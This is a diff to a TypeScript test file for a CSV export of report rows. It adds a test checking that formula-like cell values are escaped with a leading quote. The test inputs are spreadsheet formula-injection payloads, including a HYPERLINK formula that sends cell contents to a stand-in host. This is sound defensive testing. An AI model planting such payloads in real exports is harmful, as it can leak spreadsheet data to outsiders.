@@ -6,6 +6,7 @@ import { startHeadlessHost, type HeadlessHost } from "../../test/headless-host";
 import { recordRequests, type Recording } from "../../test/recording-transport";
 import { describeInTimeZones } from "../../test/time-zones";
 import { FileUtil } from "../foundation/file-util";
+import { Util } from "../foundation/util";
 import { exportCsv, makeCsvText } from "./csv-export";
 import type { ReportTableRow } from "./table-rows";
 
@@ -74,6 +75,28 @@ describeInTimeZones(
     it("ends its lines as the platform does, and keeps line breaks inside a cell", () => {
       vi.spyOn(navigator, "platform", "get").mockReturnValue("Win32");
       expect(makeCsvText(fixture(), english)).toBe("\uFEFF" + expectedLines(EPOCH_START[zone]).join("\r\n"));
+    });
+
+    it("puts a single quote before report texts that a spreadsheet would take for a formula, and keeps whole numbers of mails", () => {
+      const formula = '=HYPERLINK("http://x.example/?"&A1,"Click")';
+      const row = (cells: Partial<ReportTableRow>): ReportTableRow => ({ ...fixture()[1], ...cells });
+      const hostile = row({
+        filePath: "=cmd.xml",
+        orgName: formula,
+        ipAddr: "@SUM(1+1)",
+        nMail: "-1+1",
+        disposition: "+quarantine",
+        reason: "\t=1+1",
+        DKIMevaluated: "\r-2",
+        DKIMAuth: "-pass",
+        SPFevaluated: "fail=",
+        SPFAuth: " =1",
+      });
+      const lines = makeCsvText([hostile, row({ nMail: "-3" }), row({ nMail: "+7" })], english).split("\n").slice(1);
+      const withDates = (line: string, cells: string[]) => [...line.split(",").slice(0, 3), ...cells].join(",");
+      const quoted = ["'=cmd.xml", `'${formula}`, "'@SUM(1+1)", "'-1+1", "'+quarantine", "'\t=1+1", "'\r-2", "'-pass", "fail=", " =1"];
+      expect(lines[0]).toBe(withDates(lines[0], quoted.map(Util.makeTextForCsvCell)));
+      expect(lines.slice(1).map((line) => line.split(",")[6])).toEqual(['"-3"', '"+7"']);
     });
 
     it("holds only the mark and the translated headings when no line is listed", () => {
